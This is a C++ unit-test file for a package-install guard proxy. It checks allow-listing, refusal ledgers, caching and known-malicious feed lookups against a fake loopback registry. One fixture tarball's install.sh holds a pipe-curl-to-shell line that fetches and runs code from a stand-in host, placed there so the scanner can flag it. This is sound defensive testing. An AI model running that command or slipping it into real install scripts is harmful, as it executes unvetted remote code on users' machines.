// The install-guard policy at the proxy: the allow-list and the ledger of a
// run, against a fake registry on 127.0.0.1.
#include <gtest/gtest.h>

#include <filesystem>
#include <mutex>

#include "feed/osv.h"
#include "proxy/refusal_sample.h"
#include "proxy/server.h"
#include "state/state.h"
#include "support/http_util.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::proxy {
namespace {

using testing::Get;

// Runs a fake registry on loopback and a Server built with a Policy in front of it. Each test
// executes inside a fresh working directory, which TearDown restores.
class PolicyProxyTest : public ::testing::Test {
 protected:
  void SetUp() override {
    oldCwd_ = std::filesystem::current_path();
    // The reports the tests look up through state::ReportsDir() are written while this directory
    // is current, and later removed with it.
    std::filesystem::current_path(work_.path());
    const std::string evil = testing::Gzip(
        testing::Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
    const std::string benign =
        testing::Gzip(testing::Tar({{.name = "package/index.js", .data = "module.exports = 1;\n"}}));
    // Keyed by the request path the fake registry answers. The scoped tarball reuses the 1.0.0
    // bytes, so it shares that verdict's cache entry.
    tarballs_ = {
        {"/evil/-/evil-1.0.0.tgz", evil},
        {"/evil/-/evil-1.0.1.tgz", evil + std::string(1, '\0')},  // another body: another cache entry
        {"/@corp/tool/-/tool-2.0.0.tgz", evil},
        {"/benign/-/benign-1.0.0.tgz", benign}};
    // The handler runs on the test server's threads, so each hit is counted under mu_.
    upstream_ = std::make_unique<testing::TestServer>([this](http::ResponseWriter& w, http::Request& r) {
      {
        std::lock_guard<std::mutex> lock(mu_);
        ++asked_[r.path];
      }
      auto it = tarballs_.find(r.path);
      if (it == tarballs_.end()) {
        // Any path without a stored tarball gets a bare 404.
        w.WriteHeader(404);
        return;
      }
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Write(it->second);
    });
  }
  void TearDown() override {
    // Both servers are stopped before the working directory is restored, so no request is still
    // writing into the temporary tree when it goes away.
    proxy_.reset();
    upstream_.reset();
    std::filesystem::current_path(oldCwd_);
  }

  int start(Policy policy) {
    // The last field is the cache lifetime: one hour in nanoseconds, the value the other proxy
    // tests pass as cacheTTL.
    Config cfg{0, "http://127.0.0.1:" + std::to_string(upstream_->port()), 1, 0, int64_t{3600} * 1000000000};
    auto s = Server::New(cfg, std::move(policy));
    EXPECT_TRUE(s.ok());
    proxy_ = std::move(*s);
    proxy_->ListenAndServeAsync();
    return proxy_->boundPort();
  }

  testing::TempDir work_;
  std::filesystem::path oldCwd_;
  std::map<std::string, std::string> tarballs_;
  std::mutex mu_;
  std::map<std::string, int> asked_;  // upstream requests by path
  std::unique_ptr<testing::TestServer> upstream_;
  std::unique_ptr<Server> proxy_;
};

TEST_F(PolicyProxyTest, AllowedPackagesPassAndEveryRefusalIsLedgered) {
  auto allow = std::make_shared<policy::AllowList>();
  ASSERT_FALSE(allow->Add("evil@1.0.0"));
  ASSERT_FALSE(allow->Add("@corp/*"));
  auto ledger = std::make_shared<policy::Ledger>();
  // The Policy takes the allow-list and ledger shared, so the test can read the ledger after the
  // requests have been served.
  const int port = start({allow, ledger});

  ::testing::internal::CaptureStderr();
  // The order matters: the repeat of 1.0.1 must follow its first scan to be answered from the
  // cache, and the scoped tarball follows 1.0.0, whose bytes it shares.
  const auto allowed = Get(port, "/evil/-/evil-1.0.0.tgz");
  const auto refused = Get(port, "/evil/-/evil-1.0.1.tgz");
  const auto again = Get(port, "/evil/-/evil-1.0.1.tgz");
  const auto scoped = Get(port, "/@corp/tool/-/tool-2.0.0.tgz");
  const auto benign = Get(port, "/benign/-/benign-1.0.0.tgz");
  const auto missing = Get(port, "/gone/-/gone-1.0.0.tgz");
  const std::string log = ::testing::internal::GetCapturedStderr();

  EXPECT_EQ(allowed.status, 200);
  EXPECT_EQ(allowed.body, tarballs_["/evil/-/evil-1.0.0.tgz"]);
  EXPECT_EQ(refused.status, 403);
  EXPECT_EQ(again.status, 403);
  EXPECT_EQ(scoped.status, 200);
  EXPECT_EQ(benign.status, 200);
  EXPECT_EQ(missing.status, 404);
  // The log lines keep their form; only the decision word tells the allow-list.
  EXPECT_NE(log.find(" [evil] ALLOWED risk=100 files=2\n"), std::string::npos) << log;
  EXPECT_NE(log.find(" [evil] BLOCKED risk=100 files=2\n"), std::string::npos) << log;
  EXPECT_NE(log.find(" [@corp/tool] ALLOWED risk=100 files=2\n"), std::string::npos) << log;
  EXPECT_NE(log.find(" [benign] SAFE risk=0 files=0\n"), std::string::npos) << log;

  const std::vector<policy::Decision> d = ledger->decisions();
  // Only the allowed and refused requests are ledgered: evil 1.0.0, evil 1.0.1 twice, and
  // @corp/tool. The SAFE benign tarball and the 404 add no decision.
  ASSERT_EQ(d.size(), 4u);
  EXPECT_EQ(d[0].package, "evil@1.0.0");
  EXPECT_EQ(d[0].decision, "ALLOWED");
  EXPECT_EQ(d[0].reason, "pipes curl/wget to shell");
  EXPECT_EQ(d[1].package, "evil@1.0.1");
  EXPECT_EQ(d[1].decision, "BLOCKED");
  // Even an allowed verdict records the scan's reason, not the reason it was allowed.
  EXPECT_EQ(d[2].reportID, d[1].reportID);  // the cached verdict's report
  EXPECT_EQ(d[3].package, "@corp/tool@2.0.0");
  EXPECT_EQ(d[3].decision, "ALLOWED");
  // An allowed package is still scanned and its report saved.
  EXPECT_TRUE(std::filesystem::exists(state::ReportsDir() + "/" + d[0].reportID + ".json"));
  const policy::Totals t = ledger->totals();
  // Five tarballs were judged: every request except the upstream 404.
  EXPECT_EQ(t.checked, 5);
  EXPECT_EQ(t.fromCache, 2);  // the repeat, and the scoped tarball whose bytes match the first
  EXPECT_EQ(t.refused, 2);
}

// A release the known-malicious list names is refused before a byte is
// fetched, with its own saved report; the allow-list still wins, and then
// the package is fetched and scanned as any other.
TEST_F(PolicyProxyTest, KnownMaliciousReleasesAreRefusedUnfetched) {
  // MAL-1 lists benign at 1.0.0 only, while MAL-2 names evil without versions and so covers every
  // release.
  feed::Index index;
  for (const char* record : {
           R"({"id":"MAL-1","affected":[{"package":{"name":"benign"},"versions":["1.0.0"]}]})",
           R"({"id":"MAL-2","affected":[{"package":{"name":"evil"}}]})",
       }) {
    // The parsed records are dereferenced without a check, since these literals are expected to
    // parse.
    index.Add(**feed::ParseAdvisory(record));
  }
  ASSERT_TRUE((feed::Save(work_ / "index.txt", index)).ok());
  auto allow = std::make_shared<policy::AllowList>();
  ASSERT_FALSE(allow->Add("evil@1.0.0"));
  auto ledger = std::make_shared<policy::Ledger>();
  // The third Policy member reads the index saved just above.
  const int port = start({allow, ledger, std::make_shared<feed::Live>(work_ / "index.txt")});

  ::testing::internal::CaptureStderr();
  const auto listed = Get(port, "/benign/-/benign-1.0.0.tgz");
  const auto allowed = Get(port, "/evil/-/evil-1.0.0.tgz");
  // The proxy answers the built-in refusal sample itself. The counts below show it never reaches
  // the registry and is not ledgered.
  const auto sample = Get(port, std::string(kSelfTestPath));
  const std::string log = ::testing::internal::GetCapturedStderr();

  // The rfind(…, 0) == 0 idiom checks that the body starts with the reason and the report_id key.
  EXPECT_EQ(listed.status, 403);
  EXPECT_EQ(listed.body.rfind(R"x({"reason":"known malicious package (MAL-1)","report_id":")x", 0), 0u)
      << listed.body;
  EXPECT_EQ(allowed.status, 200);
  EXPECT_EQ(sample.status, 403);
  {
    std::lock_guard<std::mutex> lock(mu_);
    // count rather than operator[], so the check does not insert the path it is looking for.
    EXPECT_EQ(asked_.count("/benign/-/benign-1.0.0.tgz"), 0u);
    EXPECT_EQ(asked_["/evil/-/evil-1.0.0.tgz"], 1);
    EXPECT_EQ(asked_.count(std::string(kSelfTestPath)), 0u);
  }
  // A release refused from the list alone is logged with risk 100 and files=1, although nothing
  // was fetched or unpacked.
  EXPECT_NE(log.find(" [benign] BLOCKED risk=100 files=1\n"), std::string::npos) << log;
  EXPECT_NE(log.find(" [evil] ALLOWED risk=100 files=2\n"), std::string::npos) << log;

  const std::vector<policy::Decision> d = ledger->decisions();
  ASSERT_EQ(d.size(), 2u);  // the built-in sample is no package of this run
  EXPECT_EQ(d[0].package, "benign@1.0.0");
  EXPECT_EQ(d[0].decision, "BLOCKED");
  EXPECT_EQ(d[0].reason, "known malicious package (MAL-1)");
  EXPECT_TRUE(std::filesystem::exists(state::ReportsDir() + "/" + d[0].reportID + ".json"));
  EXPECT_EQ(d[1].package, "evil@1.0.0");
  EXPECT_EQ(d[1].decision, "ALLOWED");
  // The allow-list wins over the feed, yet the ledger keeps the feed's reason.
  EXPECT_EQ(d[1].reason, "known malicious package (MAL-2)");
  // Only the listed benign release counts as refused; the self-test sample does not.
  EXPECT_EQ(ledger->totals().refused, 1);
}

}  // namespace
}  // namespace quenlatch::proxy
